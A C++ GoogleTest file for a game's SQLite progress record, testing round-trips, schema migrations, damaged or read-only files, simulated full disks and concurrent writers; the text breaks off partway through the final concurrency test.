// The record of finished games: what it keeps and reads back, how it opens old, damaged and
// unwritable files, and that games survive other copies and a copy killed while it writes.
#include "services/progressrecord.h"
#include "tests/common/logcapture.h"

#include <QCoreApplication>
#include <QDir>
#include <QFile>
#include <QProcess>
#include <QRegularExpression>
#include <QRandomGenerator>
#include <QSqlDatabase>
#include <QSqlQuery>
#include <QTemporaryDir>
#include <QThread>
#include <QTimeZone>
#include <gtest/gtest.h>

#include <csignal>
#include <map>
#include <set>
#include <sys/resource.h>
#include <sys/stat.h>
#include <unistd.h>

namespace {

// Game(n) ends n minutes after this fixed UTC moment, so a game rebuilt later from the same number
// compares equal to the one read back. The rows typed in by hand for the first-version file rely
// on it as well: 15:30 is Start and 15:31 is Start plus 60 seconds.
const QDateTime Start(QDate(2026, 3, 2), QTime(15, 30), QTimeZone::utc());
// An upper limit and not a pause: tests assert that WaitForWrites returned true within it, so it
// only has to be generous enough for a slow machine.
constexpr auto Wait = std::chrono::seconds(20);

// Every field follows from n alone. For n = 4 the game ends at 15:34 with level 2, strategy 1, 8
// pairs, 16 + 4 = 20 tiles turned and 34 seconds. Tests compare whole records, so changing a
// formula here also changes what they expect to read back.
GameRecord Game(int n, QString player = QStringLiteral("Player"), QString set = QStringLiteral("Alphabet")) {
    GameRecord g;
    g.ended = Start.addSecs(60 * n);
    g.player = std::move(player);
    g.imageSet = std::move(set);
    g.level = 1 + n % 3;
    g.strategy = 1 + n % 2;
    g.pairs = 6 + 2 * (g.level - 1);
    g.tilesTurned = 2 * g.pairs + n % 9;
    g.seconds = 30 + n;
    return g;
}

// A file that cannot be opened gives the same empty array as an empty file, so a comparison of two
// results proves something only when the file is known to have content.
QByteArray Contents(const QString& path) {
    QFile f(path);
    return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
}

// Runs SQL on the file directly, as an older game or a damaged disk left it.
QVariant Sql(const QString& path, const QStringList& statements) {
    // Ends up as the first column of the first row of the last statement that returned a row. If
    // none did, it stays an invalid QVariant, whose toInt() is 0.
    QVariant last;
    {
        // The inner block makes the database handle and the query go out of scope before
        // removeDatabase, because Qt warns and leaves queries unusable when a connection is
        // removed while still in use.
        QSqlDatabase db = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), QStringLiteral("test"));
        db.setDatabaseName(path);
        EXPECT_TRUE(db.open());
        QSqlQuery q(db);
        for (const auto& s : statements) {
            EXPECT_TRUE(q.exec(s)) << s.toStdString();
            if (q.next()) last = q.value(0);
        }
        // Replacing the query frees its prepared statement, which would otherwise still be open on
        // the connection when it is closed.
        q = QSqlQuery();
        db.close();
    }
    QSqlDatabase::removeDatabase(QStringLiteral("test"));
    return last;
}

// Runs a check in a forked child, without root's right to write anywhere when asked, and exits 0
// when every expectation held.
template <typename Check> void InChild(bool asPlayer, Check check) {
    // The fast style forks without starting the program again, so the child still sees the
    // temporary folder and the variables that the check captures by reference.
    GTEST_FLAG_SET(death_test_style, "fast");
    // Exit code 2 tells a failure to give up root apart from a check that returned false, which
    // exits 1. The group is changed before the user, since after setuid the process no longer has
    // the right to change its group. The check reports through its return value because an
    // expectation failing in the child would not be counted in the parent.
    EXPECT_EXIT(
        {
            if (asPlayer && getuid() == 0 && (setgid(65534) != 0 || setuid(65534) != 0)) _exit(2);
            _exit(check() ? 0 : 1);
        },
        ::testing::ExitedWithCode(0), "");
}

class ProgressRecordTest : public ::testing::Test {
protected:
    void SetUp() override {
        ASSERT_TRUE(dir.isValid());
        // The twindle subfolder is not made here. Tests that start without a file expect the
        // record to create it, and tests that plant a file first call mkpath themselves.
        path = dir.filePath("twindle/progress.sqlite");
    }
    QTemporaryDir dir;
    QString path;
};

TEST_F(ProgressRecordTest, EveryKindOfGameIsReadBackAsItWasRecordedNewestFirst) {
    struct Set {
        QString name;
        bool own;
    };
    // Alphabet appears both as a built-in and as an own set, so the games would mix if the flag
    // were not part of the lookup. The last name carries a comma and double quotes to test how
    // text is stored.
    const std::vector<Set> sets = {{"Alphabet", false}, {"Math", false},       {"Patterns", false}, {"Pictures", false},
                                   {"Sounds", false},   {"Alphabet", true},    {"Zoo, \"big\" animals", true}};
    const QStringList players = {"Player", "Ana", "Łucja 李"};
    std::map<std::tuple<QString, QString, bool>, std::vector<GameRecord>> expected;
    // Counts 3 players x 7 sets x 3 levels x 2 strategies x 2 scorings = 252 games. As 37 and 1000
    // share no factor, (n * 37) % 1000 gives each of them a different end time, so newest first
    // has exactly one right answer. The minutes run 0, 37, 74 and wrap at n = 28 to 36.
    int n = 0;
    {
        ProgressRecord record(path);
        ASSERT_TRUE(record.IsOpen());
        for (const auto& player : players)
            for (const auto& set : sets)
                for (int level = 1; level <= 3; ++level)
                    for (int strategy = 1; strategy <= 2; ++strategy)
                        for (bool scored : {false, true}) {
                            // Handed in out of order: the record orders by when the game ended.
                            GameRecord g = Game((n * 37) % 1000, player, set.name);
                            ++n;
                            g.ownSet = set.own;
                            // Level and strategy replace what Game chose, while pairs and tiles
                            // turned keep the values derived from n. The combination need not be
                            // one a real game produces; it only has to come back unchanged.
                            g.level = level;
                            g.strategy = strategy;
                            g.scored = scored;
                            if (scored) {
                                // For the second game, n = 1 gives Game(37) with 17 tiles turned,
                                // so at level 1 the score is 100 - 17 = 83.
                                g.score = 100 * level - g.tilesTurned;
                                g.verdict = QStringLiteral("Excellent!");
                            }
                            // Set for one player and one strategy only, so both a present and an
                            // absent value have to survive the round trip.
                            if (player == "Ana" && strategy == 2) g.computerStrength = level;
                            record.Record(g);
                            expected[{player, set.name, set.own}].push_back(g);
                        }
        ASSERT_TRUE(record.WaitForWrites(Wait));
    }
    // A second record on the same path has to read from the file, so nothing the first one held in
    // memory can make the comparison pass.
    ProgressRecord record(path);
    for (auto& [key, games] : expected) {
        const auto& [player, set, own] = key;
        SCOPED_TRACE((player + " / " + set + (own ? " (own)" : "")).toStdString());
        std::sort(games.begin(), games.end(), [](const auto& a, const auto& b) { return a.ended > b.ended; });
        EXPECT_EQ(record.Games(player, set, own), games);
    }
    QStringList sortedPlayers = players;
    // QString sorts by code unit, which puts the player starting with Ł after Ana and Player.
    sortedPlayers.sort();
    EXPECT_EQ(record.Players(), sortedPlayers);
    // Ordered by name, with the built-in set before an own set of the same name. Ana played every
    // set, so her list is the same as the one for all players.
    const std::vector<std::pair<QString, bool>> allSets = {{"Alphabet", false}, {"Alphabet", true}, {"Math", false},
                                                           {"Patterns", false}, {"Pictures", false}, {"Sounds", false},
                                                           {"Zoo, \"big\" animals", true}};
    EXPECT_EQ(record.ImageSets(), allSets);
    EXPECT_EQ(record.ImageSets("Ana"), allSets);
    EXPECT_TRUE(record.ImageSets("Nobody").empty());
}

TEST_F(ProgressRecordTest, ForgettingAPlayerDeletesEveryGameOfThatPlayerAndNoOtherOnes) {
    ProgressRecord record(path);
    // Odd numbers are Ana's and even ones Ben's; the first three are Math. Ben therefore has games
    // 0 and 2 in Math and 4 in Sounds, and Ana has 1 in Math and 3 and 5 in Sounds.
    for (int n = 0; n < 6; ++n) record.Record(Game(n, n % 2 ? "Ana" : "Ben", n < 3 ? "Math" : "Sounds"));
    // Forgetting comes after the games already handed in, so none of them comes back.
    ASSERT_TRUE(record.Forget("Ana"));
    EXPECT_EQ(record.Players(), QStringList{"Ben"});
    EXPECT_TRUE(record.Games("Ana", "Math", false).empty());
    EXPECT_TRUE(record.Games("Ana", "Sounds", false).empty());
    EXPECT_EQ(record.Games("Ben", "Math", false).size(), 2u);
    EXPECT_EQ(record.Games("Ben", "Sounds", false).size(), 1u);
}

TEST_F(ProgressRecordTest, TheFileAndItsLogAreThePlayersAlone) {
    ProgressRecord record(path);
    record.Record(Game(1));
    ASSERT_TRUE(record.WaitForWrites(Wait));
    // The record has to stay open here, because SQLite normally deletes the -wal file when the
    // last connection closes.
    for (const QString& file : {path, path + "-wal"}) {
        SCOPED_TRACE(file.toStdString());
        struct stat st {};
        ASSERT_EQ(stat(QFile::encodeName(file).constData(), &st), 0);
        EXPECT_EQ(st.st_mode & 0777, 0600u);
    }
    // WAL mode is stored in the database file itself, so a separate connection reports it too.
    EXPECT_EQ(Sql(path, {"PRAGMA journal_mode"}).toString(), "wal");
}

TEST_F(ProgressRecordTest, ClosingWritesTheLastGameAndIsNotHeldUpByAnotherCopysLock) {
    {
        // There is deliberately no WaitForWrites in this block: the destructor alone has to get
        // the game into the file.
        ProgressRecord record(path);
        record.Record(Game(1));
    }
    EXPECT_EQ(ProgressRecord(path).Games("Player", "Alphabet", false), std::vector{Game(1)});

    // Another copy holds the file for writing: the close gives up after its moment and the queued
    // game is dropped with a line, instead of the quit waiting for the lock.
    QSqlDatabase other = QSqlDatabase::addDatabase(QStringLiteral("QSQLITE"), QStringLiteral("other"));
    other.setDatabaseName(path);
    ASSERT_TRUE(other.open());
    // BEGIN IMMEDIATE takes the write lock at once, where a plain BEGIN would take it only at the
    // first write.
    ASSERT_TRUE(QSqlQuery(other).exec("BEGIN IMMEDIATE"));
    LogCapture log("twindle.progress.info=true");
    const auto t0 = std::chrono::steady_clock::now();
    {
        ProgressRecord record(path);
        record.Record(Game(2));
        record.Record(Game(3));
    }
    EXPECT_LT(std::chrono::steady_clock::now() - t0, ProgressRecord::BusyTimeout);
    ASSERT_TRUE(QSqlQuery(other).exec("ROLLBACK"));
    other.close();
    // The handle is emptied first so that nothing refers to the connection when it is removed.
    other = QSqlDatabase();
    QSqlDatabase::removeDatabase(QStringLiteral("other"));
    // The game that was waiting for the lock is finished while the program lives; a program that
    // ends first leaves no trace of it.
    for (int i = 0; i < 200 && log.Lines("twindle.progress").empty(); ++i) usleep(50000);
    EXPECT_EQ(log.Lines("twindle.progress").size(), 1u);
    // Game 2 was already waiting for the lock and is completed after the rollback. Game 3 was
    // still queued at the close, so it is the one dropped and the one logged line.
    EXPECT_EQ(ProgressRecord(path).Games("Player", "Alphabet", false), (std::vector{Game(2), Game(1)}));
}

TEST_F(ProgressRecordTest, AnEmptyFileAndAFileOfTheFirstVersionAreBroughtToTheNewestOne) {
    QDir().mkpath(dir.filePath("twindle"));
    {
        SCOPED_TRACE("an empty file");
        QFile(path).open(QIODevice::WriteOnly);
        ProgressRecord record(path);
        ASSERT_TRUE(record.IsOpen());
        record.Record(Game(1));
        ASSERT_TRUE(record.WaitForWrites(Wait));
        EXPECT_EQ(record.Games("Player", "Alphabet", false), std::vector{Game(1)});
        EXPECT_FALSE(record.TakeMovedAside());
    }
    EXPECT_EQ(Sql(path, {"SELECT version FROM schema_version"}).toInt(), ProgressRecord::SchemaVersion);
    QFile::remove(path);
    QFile::remove(path + "-wal");
    QFile::remove(path + "-shm");
    {
        SCOPED_TRACE("a file of the first version");
        Sql(path, {"CREATE TABLE schema_version (version INTEGER NOT NULL)",
                   "INSERT INTO schema_version (version) VALUES (1)",
                   "CREATE TABLE games (ended_at TEXT NOT NULL, player TEXT NOT NULL, image_set TEXT NOT NULL, "
                   "level INTEGER NOT NULL, strategy INTEGER NOT NULL, scored INTEGER NOT NULL, pairs INTEGER NOT NULL, "
                   "tiles_turned INTEGER NOT NULL, seconds INTEGER NOT NULL, score INTEGER, verdict TEXT)",
                   "INSERT INTO games VALUES ('2026-03-02T15:30:00.000Z', 'Ana', 'Math', 2, 1, 1, 8, 20, 41, 150, 'Good')",
                   "INSERT INTO games VALUES ('2026-03-02T15:31:00.000Z', 'Ana', 'Math', 1, 2, 0, 6, 15, 33, NULL, NULL)"});
        ProgressRecord record(path);
        ASSERT_TRUE(record.IsOpen());
        GameRecord newer = Game(5, "Ana", "math");
        newer.computerStrength = 3;
        record.Record(newer);
        ASSERT_TRUE(record.WaitForWrites(Wait));
        const auto games = record.Games("Ana", "math", false);
        ASSERT_EQ(games.size(), 3u);
        EXPECT_EQ(games[0], newer);
        GameRecord unscored{Start.addSecs(60), "Ana", "math", false, 1, 2, false, 6, 15, 33, std::nullopt, {}, std::nullopt};
        GameRecord scored{Start, "Ana", "math", false, 2, 1, true, 8, 20, 41, 150, "Good", std::nullopt};
        EXPECT_EQ(games[1], unscored);
        EXPECT_EQ(games[2], scored);
    }
    EXPECT_EQ(Sql(path, {"SELECT version FROM schema_version"}).toInt(), ProgressRecord::SchemaVersion);
}

// A record written before the built-in sets and the verdicts were filed under keys named them by
// the words the menu and the game-over screen showed: opening it files them under their keys, and
// the player sees the same words as before. An own set keeps its name, even one named like a
// built-in set, and words the game never showed stay as they are.
TEST_F(ProgressRecordTest, ARecordOfTheSecondVersionFilesItsSetsAndVerdictsUnderTheirKeys) {
    QDir().mkpath(dir.filePath("twindle"));
    Sql(path, {"CREATE TABLE schema_version (version INTEGER NOT NULL)",
               "INSERT INTO schema_version (version) VALUES (2)",
               "CREATE TABLE games (ended_at TEXT NOT NULL, player TEXT NOT NULL, image_set TEXT NOT NULL, "
               "level INTEGER NOT NULL, strategy INTEGER NOT NULL, scored INTEGER NOT NULL, pairs INTEGER NOT NULL, "
               "tiles_turned INTEGER NOT NULL, seconds INTEGER NOT NULL, score INTEGER, verdict TEXT, "
               "own_set INTEGER NOT NULL DEFAULT 0, computer_strength INTEGER)",
               "CREATE INDEX games_by_player_set ON games (player, image_set, own_set, ended_at)",
               "INSERT INTO games VALUES ('2026-03-02T15:30:00.000Z', 'Ana', 'Sounds', 2, 1, 1, 8, 20, 41, 150, 'Best Yet', 0, NULL)",
               "INSERT INTO games VALUES ('2026-03-02T15:31:00.000Z', 'Ana', 'Sounds', 1, 1, 1, 6, 14, 30, 90, 'WOW!', 0, NULL)",
               "INSERT INTO games VALUES ('2026-03-02T15:32:00.000Z', 'Ana', 'Alphabet', 1, 1, 1, 6, 16, 35, 80, 'Got ''Em!', 0, 2)",
               "INSERT INTO games VALUES ('2026-03-02T15:33:00.000Z', 'Ana', 'Patterns', 1, 1, 1, 6, 18, 36, 70, 'Good Play!', 0, NULL)",
               "INSERT INTO games VALUES ('2026-03-02T15:34:00.000Z', 'Ana', 'Math', 1, 1, 0, 6, 12, 20, NULL, NULL, 0, NULL)",
               "INSERT INTO games VALUES ('2026-03-02T15:35:00.000Z', 'Ana', 'Pictures', 1, 1, 1, 6, 12, 20, 60, 'Good', 0, NULL)",
               "INSERT INTO games VALUES ('2026-03-02T15:36:00.000Z', 'Ana', 'Sounds', 1, 2, 1, 6, 12, 22, 95, 'Best Yet', 1, NULL)",
               "INSERT INTO games VALUES ('2026-03-02T15:37:00.000Z', 'Ana', 'Zoo', 1, 2, 1, 6, 12, 22, 95, 'WOW!', 1, NULL)"});
    ProgressRecord record(path);
    ASSERT_TRUE(record.IsOpen());
    EXPECT_FALSE(record.TakeMovedAside());
    EXPECT_EQ(Sql(path, {"SELECT version FROM schema_version"}).toInt(), ProgressRecord::SchemaVersion);

    struct Filed {
        const char* What;
        QString Set;
        bool Own;
        QStringList Verdicts;   // newest first, as the record stores them
        QString SetShown;       // what the Progress window and the spreadsheet show
        QStringList VerdictsShown;
    };
    const std::vector<Filed> table{
        {"two games of Sounds", "sounds", false, {"wow", "best-yet"}, "Sounds", {"WOW!", "Best Yet"}},
        {"a game of Alphabet", "alphabet", false, {"got-em"}, "Alphabet", {"Got 'Em!"}},
        {"a game of Patterns", "patterns", false, {"good-play"}, "Patterns", {"Good Play!"}},
        {"an unscored game of Math", "math", false, {""}, "Math", {""}},
        {"a verdict the game never showed", "pictures", false, {"Good"}, "Pictures", {"Good"}},
        {"an own set named like a built-in one", "Sounds", true, {"best-yet"}, "Sounds", {"Best Yet"}},
        {"an own set", "Zoo", true, {"wow"}, "Zoo", {"WOW!"}},
    };
    for (const Filed& f : table) {
        SCOPED_TRACE(f.What);
        const auto games = record.Games("Ana", f.Set, f.Own);
        ASSERT_EQ(games.size(), size_t(f.Verdicts.size()));
        for (size_t n = 0; n < games.size(); ++n) {
            EXPECT_EQ(games[n].verdict, f.Verdicts[qsizetype(n)]);
            const QStringList shown = ProgressRecord::CsvFields(games[n]);
            EXPECT_EQ(shown.value(2), f.SetShown);
            EXPECT_EQ(shown.value(11), f.VerdictsShown[qsizetype(n)]);
        }
    }
    EXPECT_TRUE(record.Games("Ana", "Sounds", false).empty()) << "a built-in set is still filed under its caption";
}

// A record of the third version gives each of its games an id of its own and keeps them as not
// yet sent to a school's server; they read as before, and a new game gets an id as well.
TEST_F(ProgressRecordTest, ARecordOfTheThirdVersionGivesEveryGameAnIdOfItsOwn) {
    QDir().mkpath(dir.filePath("twindle"));
    Sql(path, {"CREATE TABLE schema_version (version INTEGER NOT NULL)",
               "INSERT INTO schema_version (version) VALUES (3)",
               "CREATE TABLE games (ended_at TEXT NOT NULL, player TEXT NOT NULL, image_set TEXT NOT NULL, "
               "level INTEGER NOT NULL, strategy INTEGER NOT NULL, scored INTEGER NOT NULL, pairs INTEGER NOT NULL, "
               "tiles_turned INTEGER NOT NULL, seconds INTEGER NOT NULL, score INTEGER, verdict TEXT, "
               "own_set INTEGER NOT NULL DEFAULT 0, computer_strength INTEGER)",
               "CREATE INDEX games_by_player_set ON games (player, image_set, own_set, ended_at)",
               "INSERT INTO games VALUES ('2026-03-02T15:30:00.000Z', 'Ana', 'sounds', 2, 1, 1, 8, 20, 41, 150, 'best-yet', 0, NULL)",
               "INSERT INTO games VALUES ('2026-03-02T15:31:00.000Z', 'Ana', 'sounds', 1, 1, 0, 6, 14, 30, NULL, NULL, 0, 2)",
               "INSERT INTO games VALUES ('2026-03-02T15:32:00.000Z', 'Ana', 'Zoo', 1, 2, 1, 6, 12, 22, 95, 'wow', 1, NULL)"});
    ProgressRecord record(path);
    ASSERT_TRUE(record.IsOpen());
    EXPECT_FALSE(record.TakeMovedAside());
    record.Record(Game(9, "Ana", "sounds"));
    ASSERT_TRUE(record.WaitForWrites(Wait));
    EXPECT_EQ(Sql(path, {"SELECT version FROM schema_version"}).toInt(), ProgressRecord::SchemaVersion);

    const std::vector<GameRecord> sounds{
        Game(9, "Ana", "sounds"),
        {Start.addSecs(60), "Ana", "sounds", false, 1, 1, false, 6, 14, 30, std::nullopt, {}, 2},
        {Start, "Ana", "sounds", false, 2, 1, true, 8, 20, 41, 150, "best-yet", std::nullopt}};
    EXPECT_EQ(record.Games("Ana", "sounds", false), sounds) << "the games do not read as before";
    EXPECT_EQ(record.Games("Ana", "Zoo", true).size(), 1u);

    const auto unsent = record.Outbox().TakeUnsent(10);
    ASSERT_TRUE(unsent.has_value());
    ASSERT_EQ(unsent->size(), 4u) << "every game is still to be sent";
    EXPECT_EQ(unsent->back().game, Game(9, "Ana", "sounds")) << "the games to send are not in the order they were played";
    std::set<QString> ids;
    const QRegularExpression uuid(QStringLiteral("^[0-9a-f]{8}-[0-9a-f]{4}-4[0-9a-f]{3}-[89ab][0-9a-f]{3}-[0-9a-f]{12}$"));
    for (const UnsentGame& u : *unsent) {
        EXPECT_TRUE(uuid.match(u.id).hasMatch()) << "not a random UUID: " << u.id.toStdString();
        ids.insert(u.id);
    }
    EXPECT_EQ(ids.size(), 4u) << "two games share an id";

    ASSERT_TRUE(record.Outbox().MarkSent({unsent->front().id, unsent->back().id}));
    const auto left = record.Outbox().TakeUnsent(10);
    ASSERT_TRUE(left.has_value());
    ASSERT_EQ(left->size(), 2u) << "games marked sent are handed out again";
    EXPECT_EQ((*left)[0].id, (*unsent)[1].id);
    EXPECT_EQ((*left)[1].id, (*unsent)[2].id);
}

TEST_F(ProgressRecordTest, AFileOfANewerGameIsLeftAloneAndNotUsed) {
    QDir().mkpath(dir.filePath("twindle"));
    Sql(path, {"CREATE TABLE schema_version (version INTEGER NOT NULL)", "INSERT INTO schema_version (version) VALUES (99)"});
    const QByteArray before = Contents(path);
    LogCapture log("twindle.progress.info=true");
    ProgressRecord record(path);
    EXPECT_FALSE(record.IsOpen());
    EXPECT_FALSE(record.TakeMovedAside());
    record.Record(Game(1));
    EXPECT_EQ(Contents(path), before);
    // One line for the file that is not used and one for the game that could not be kept.
    EXPECT_EQ(log.Lines("twindle.progress").size(), 2u);
}

TEST_F(ProgressRecordTest, ADamagedFileIsMovedAsideOnceAndANewRecordStarted) {
    struct Damage {
        const char* what;
        std::function<void(const QString&)> make;
    };
    const std::vector<Damage> damages = {
        {"not a database at all", [](const QString& p) {
             QFile f(p);
             f.open(QIODevice::WriteOnly);
             f.write(QByteArray(5000, 'x'));
         }},
        {"a database whose pages were overwritten", [](const QString& p) {
             {
                 ProgressRecord record(p);
                 for (int n = 0; n < 300; ++n) record.Record(Game(n));
                 ASSERT_TRUE(record.WaitForWrites(Wait));
             }
             Sql(p, {"PRAGMA wal_checkpoint(TRUNCATE)"});
             QFile f(p);
             ASSERT_TRUE(f.open(QIODevice::ReadWrite));
             ASSERT_GT(f.size(), 3 * 4096);
             f.seek(4096);
             f.write(QByteArray(2 * 4096, '\x5a'));
         }},
        {"a database whose index of games disagrees with the games", [](const QString& p) {
             {
                 ProgressRecord record(p);
                 for (int n = 0; n < 20; ++n) record.Record(Game(n, "Ana", "Math"));
                 ASSERT_TRUE(record.WaitForWrites(Wait));
             }
             const int root = Sql(p, {"SELECT rootpage FROM sqlite_master WHERE name = 'games_by_player_set'"}).toInt();
             const int pageSize = Sql(p, {"PRAGMA page_size"}).toInt();
             ASSERT_GT(root, 1);
             QFile f(p);
             ASSERT_TRUE(f.open(QIODevice::ReadWrite));
             f.seek(qint64(root - 1) * pageSize);
             QByteArray page = f.read(pageSize);
             // One game's set, as the index holds it, renamed: the games themselves still say Math.
             const int at = page.indexOf("Math");
             ASSERT_GE(at, 0);
             page[at + 3] = 'x';
             f.seek(qint64(root - 1) * pageSize);
             f.write(page);
             f.close();
             ASSERT_EQ(Sql(p, {"PRAGMA quick_check"}).toString(), "ok") << "quick_check sees this damage";
         }},
    };
    for (const auto& damage : damages) {
        SCOPED_TRACE(damage.what);
        QDir(dir.filePath("twindle")).removeRecursively();
        QDir().mkpath(dir.filePath("twindle"));
        damage.make(path);
        const QByteArray damaged = Contents(path);
        LogCapture log("twindle.progress.info=true");
        ProgressRecord record(path);
        ASSERT_TRUE(record.IsOpen());
        const auto aside = record.TakeMovedAside();
        ASSERT_TRUE(aside);
        EXPECT_FALSE(record.TakeMovedAside()) << "the player is told once";
        EXPECT_TRUE(QFileInfo(*aside).fileName().startsWith("progress.sqlite.damaged-" +
                                                             QDate::currentDate().toString("yyyy-MM-dd")))
            << aside->toStdString();
        EXPECT_EQ(QFileInfo(*aside).absolutePath(), QFileInfo(path).absolutePath());
        EXPECT_EQ(Contents(*aside), damaged);
        EXPECT_EQ(log.Lines("twindle.progress").size(), 1u);
        record.Record(Game(1));
        ASSERT_TRUE(record.WaitForWrites(Wait));
        EXPECT_EQ(record.Games("Player", "Alphabet", false), std::vector{Game(1)});
    }
}

TEST_F(ProgressRecordTest, AReadOnlyFolderLosesEachGameWithALineAndNothingElse) {
    const QString folder = dir.filePath("locked");
    ASSERT_TRUE(QDir().mkdir(folder));
    // QTemporaryDir makes its folder accessible to its owner only. Without this the child, running
    // as another user, could not even reach the locked folder inside it.
    ASSERT_EQ(chmod(QFile::encodeName(dir.path()).constData(), 0755), 0);
    ASSERT_EQ(chmod(QFile::encodeName(folder).constData(), 0555), 0);
    const QString file = folder + "/progress.sqlite";
    InChild(true, [&] {
        LogCapture log("twindle.progress.info=true");
        ProgressRecord record(file);
        if (record.IsOpen() || record.TakeMovedAside()) return false;
        record.Record(Game(1));
        record.Record(Game(2));
        // The three lines are one for the record that could not be opened and one for each of the
        // two games. WaitForWrites still has to return true, so lost games must not leave it
        // waiting.
        return record.WaitForWrites(Wait) && record.Games("Player", "Alphabet", false).empty() &&
               log.Lines("twindle.progress").size() == 3 && !QFile::exists(file);
    });
    chmod(QFile::encodeName(folder).constData(), 0755);
}

// What the record says of itself, as the Progress window asks it; none when no answer came in 10 s.
std::optional<RecordState> StateOf(ProgressRecord& record) {
    QObject context;
    std::optional<RecordState> told;
    record.AskState(&context, [&](RecordState s) { told = s; });
    for (int i = 0; i < 2000 && !told; ++i) {
        QCoreApplication::processEvents();
        QThread::msleep(5);
    }
    return told;
}

// A record moved aside in a run whose player never opened the Progress window is still told at a
// later opening, once; a record opened after that one says nothing.
TEST_F(ProgressRecordTest, ARecordMovedAsideIsToldAtALaterRunUntilItHasBeenTold) {
    QDir().mkpath(dir.filePath("twindle"));
    {
        QFile f(path);
        ASSERT_TRUE(f.open(QIODevice::WriteOnly));
        f.write(QByteArray(8192, 'x'));
    }
    { ProgressRecord untold(path); ASSERT_TRUE(untold.IsOpen()); }
    std::optional<QString> aside;
    {
        ProgressRecord next(path);
        aside = next.TakeMovedAside();
        ASSERT_TRUE(aside) << "the next run says nothing of the record moved aside";
        EXPECT_TRUE(QFileInfo(*aside).fileName().startsWith("progress.sqlite.damaged-")) << aside->toStdString();
        EXPECT_TRUE(QFileInfo::exists(*aside));
        EXPECT_FALSE(next.TakeMovedAside()) << "the player is told once";
    }
    ProgressRecord after(path);
    const std::optional<RecordState> told = StateOf(after);
    ASSERT_TRUE(told) << "the record never said what it is";
    EXPECT_FALSE(told->movedAside) << "a record already told of is told again: " << told->movedAside->toStdString();
    EXPECT_EQ(QDir(dir.filePath("twindle")).entryList(QDir::Files).filter("damaged").size(), 1)
        << "another file was moved aside";
}

// A record the player may read but not write: its games are read, each new game is lost with a
// line, and the record says it can only be read.
TEST_F(ProgressRecordTest, ARecordThatCanOnlyBeReadShowsItsGamesAndAddsNone) {
    struct Lock {
        const char* what;
        bool file, folder;
    };
    for (const Lock lock : {Lock{"the file is read-only", true, false}, Lock{"its folder is read-only", false, true},
                            Lock{"the file and its folder are read-only", true, true}}) {
        SCOPED_TRACE(lock.what);
        QDir(dir.filePath("twindle")).removeRecursively();
        {
            ProgressRecord record(path);
            for (int n : {1, 2, 3}) record.Record(Game(n));
            ASSERT_TRUE(record.WaitForWrites(Wait));
        }
        ASSERT_FALSE(QFileInfo::exists(path + "-wal")) << "the closed record left its log";
        ASSERT_EQ(chmod(QFile::encodeName(dir.path()).constData(), 0755), 0);
        ASSERT_EQ(chmod(QFile::encodeName(path).constData(), lock.file ? 0444 : 0666), 0);
        ASSERT_EQ(chmod(QFile::encodeName(dir.filePath("twindle")).constData(), lock.folder ? 0555 : 0777), 0);
        const QByteArray before = Contents(path);
        InChild(true, [&] {
            LogCapture log("twindle.progress.info=true");
            ProgressRecord record(path);
            const std::optional<RecordState> told = StateOf(record);
            const auto games = record.Games("Player", "Alphabet", false);
            bool ok = true;
            const auto expect = [&](bool held, const char* what) {
                if (!held) fprintf(stderr, "%s: %s\n", lock.what, what);
                ok = ok && held;
            };
            expect(games == std::vector{Game(3), Game(2), Game(1)}, "the games are not read");
            expect(record.Players() == QStringList{"Player"}, "the players are not read");
            expect(told && told->readOnly && !told->open, "the record does not say it can only be read");
            expect(!record.IsOpen(), "the record says games are recorded");
            record.Record(Game(4));
            expect(record.WaitForWrites(Wait), "the new game is not done with");
            expect(record.Games("Player", "Alphabet", false).size() == 3, "a game was added");
            expect(!record.Forget("Player"), "the player was forgotten");
            return ok;
        });
        EXPECT_EQ(Contents(path), before) << "the record was changed";
        chmod(QFile::encodeName(dir.filePath("twindle")).constData(), 0755);
        chmod(QFile::encodeName(path).constData(), 0644);
    }
}

TEST_F(ProgressRecordTest, AFullDiskLosesTheGameThatDidNotFitAndTheNextOneIsWritten) {
    {
        ProgressRecord record(path);
        // Written without a limit, so the file and its tables exist before the child starts. The
        // block closes this record before the fork, as an SQLite connection must not be carried
        // into a child process.
        record.Record(Game(1));
        ASSERT_TRUE(record.WaitForWrites(Wait));
    }
    InChild(false, [&] {
        ProgressRecord record(path);
        if (!record.IsOpen()) return false;
        LogCapture log("twindle.progress.info=true");
        // Writing past the limit fails as a full disk does, instead of ending the program.
        signal(SIGXFSZ, SIG_IGN);
        rlimit before{};
        getrlimit(RLIMIT_FSIZE, &before);
        rlimit full = before;
        // Only the soft limit is lowered; the hard one stays, so the process may raise it again
        // below. With SIGXFSZ ignored, a write at offset 1 or beyond fails with EFBIG. The limit
        // binds root as well, so this child need not change its user.
        full.rlim_cur = 1;
        if (setrlimit(RLIMIT_FSIZE, &full) != 0) return false;
        record.Record(Game(2));
        if (!record.WaitForWrites(Wait)) return false;
        setrlimit(RLIMIT_FSIZE, &before);
        if (log.Lines("twindle.progress").size() != 1) return false;
        record.Record(Game(3));
        // The count is still one, so game 3 was written without a complaint and only game 2 was
        // lost.
        return record.WaitForWrites(Wait) && log.Lines("twindle.progress").size() == 1;
    });
    ProgressRecord record(path);
    EXPECT_FALSE(record.TakeMovedAside());
    EXPECT_EQ(record.Games("Player", "Alphabet", false), (std::vector{Game(3), Game(1)}));
}

// Sorting makes the result independent of the order of reading, and duplicates are kept. A game
// stored twice therefore breaks the comparison with 0, 1, 2 and so on, just as a missing one does.
std::vector<int> SecondsOf(const std::vector<GameRecord>& games) {
    std::vector<int> s;
    for (const auto& g : games) s.push_back(g.seconds);
    std::sort(s.begin(), s.end());
    return s;
}

TEST_F(ProgressRecordTest, TwoCopiesOfTheGameRecordSideBySideWithoutLosingAGame) {
    { ProgressRecord create(path); }
    constexpr int Count = 150;
    QProcess a, b;
    // Both processes are started before either is waited for, so that their writes overlap.
    a.start(PROGRESS_CHILD_PATH, {path, "Ana", "0", QString::number(Count)});
    b.start(PROGRESS_CHILD_PATH, {path, "Ben", "0", QString::number(Count)});
    ASSERT_TRUE(a.waitForFinished(60000));
    ASSERT_TRUE(b.waitForFinished(60000));
    EXPECT_EQ(a.exitCode(), 0) << a.readAllStandardError().toStdString();
    EXPECT_EQ(b.exitCode(), 0) << b.readAllStandardError().toStdString();
    std::vector<int> all(Count);
    // Each player must have exactly the seconds 0 to 149.
    std::iota(all.begin(), all.end(), 0);
    ProgressRecord record(path);
    EXPECT_EQ(SecondsOf(record.Games("Ana", "Alphabet", false)), all);
